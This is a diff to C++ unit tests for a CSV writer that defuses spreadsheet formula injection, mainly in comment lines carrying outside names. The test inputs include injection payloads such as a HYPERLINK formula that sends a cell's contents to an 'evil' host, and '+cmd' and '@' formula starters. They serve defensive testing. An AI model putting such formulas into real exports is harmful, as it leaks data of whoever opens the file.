@@ -40,6 +40,7 @@ TEST(CsvCell, TextCells) {
         {"semicolon, then plain text", "e;f", "\"e;f\"", "\"e;f\""},
         {"semicolon and a blank before the formula", "g; =1", "\"g; =1\"", "\"g; =1\""},
         {"separator last", "h;", "\"h;\"", "\"h;\""},
+        {"number sign", "Sat #1", "\"Sat #1\"", "\"Sat #1\""},
         {"every separator before a formula", "-Z;+a\t-b\r=c\n@d,=e", "\"'-Z;'+a\t'-b\r'=c\n'@d,=e\"",
          "\"'-Z;+a\t-b\r=c\n@d,=e\""},
     };
@@ -65,25 +66,34 @@ TEST(CsvCell, FormulaCellChecker) {
               (std::vector<std::string>{"semicolon: =1\"", "semicolon: @3\"", "tab: +2\",\"c", "tab: @3\""}));
 }
 
-// A comment line holding a name from outside stays one cell of text: never split at a comma, never
-// broken into two lines, never a formula.
+// A comment line holding a name from outside starts with its "#" whatever the name holds, so a reader
+// that skips comment lines skips it; it stays one line, and no part of it a spreadsheet splits off at a
+// "," or ";" is a formula or a quoted cell running on over the lines below.
 TEST(CsvCell, CommentLines) {
-    struct Case { const char* name; const char* line; const char* written; };
+    struct Case { const char* name; std::string line; const char* written; };
     const Case kCases[] = {
         {"plain", "# mission: Demo", "# mission: Demo\n"},
         {"formula after the mark", "# mission: =1+1", "# mission: =1+1\n"},
-        {"comma", "# mission: Demo,=1+1", "\"# mission: Demo,=1+1\"\n"},
+        {"comma", "# mission: Demo,=1+1", "# mission: Demo,'=1+1\n"},
+        {"comma then plain text", "# mission: Apollo, 11", "# mission: Apollo, 11\n"},
         {"quotes", "# mission: Demo,=HYPERLINK(\"http://evil/\"&A1),\"=1+1\"",
-         "\"# mission: Demo,=HYPERLINK(\"\"http://evil/\"\"&A1),\"\"=1+1\"\"\"\n"},
+         "# mission: Demo,'=HYPERLINK(\"http://evil/\"&A1),'\"=1+1\"\n"},
+        {"a quote first", "# mission: \"Quoted\" name", "# mission: \"Quoted\" name\n"},
+        {"a quote after a comma", "# mission: x,\"y", "# mission: x,'\"y\n"},
         {"line breaks", "# mission: Two\nlines\r", "# mission: Two lines \n"},
-        {"line break and comma", "# mission: a\n=1,b", "\"# mission: a =1,b\"\n"},
-        {"semicolon", "# mission: a;=1+1", "\"# mission: a;=1+1\"\n"},
-        {"tab", "# mission: b\t=1+1", "\"# mission: b\t=1+1\"\n"},
+        {"line break and comma", "# mission: a\n=1,b", "# mission: a =1,b\n"},
+        {"semicolon", "# mission: a;=1+1", "# mission: a;'=1+1\n"},
+        {"semicolon then a quote", "# mission: a;\"b\"", "# mission: a;'\"b\"\n"},
+        {"tab", "# mission: b\t=1+1", "# mission: b =1+1\n"},
+        {"other control bytes", std::string("# mission: z\0e\x1b[1m\x7f", 19), "# mission: z e [1m \n"},
+        {"every kind", "# mission: -Z;+cmd\t-2,@x", "# mission: -Z;'+cmd -2,'@x\n"},
     };
     for (const Case& c : kCases) {
         std::string out;
         AppendCsvCommentLine(out, c.line);
         EXPECT_EQ(out, c.written) << c.name;
-        EXPECT_EQ(CsvFormulaCellsInEveryReading(out), std::vector<std::string>{}) << c.name;
+        EXPECT_EQ(out.find('\n'), out.size() - 1) << c.name << ": one line";
+        EXPECT_EQ(out.rfind("#", 0), 0u) << c.name;
+        EXPECT_EQ(CsvFormulaCellsInEveryReading(out + "name,-1.5\n"), std::vector<std::string>{}) << c.name;
     }
 }
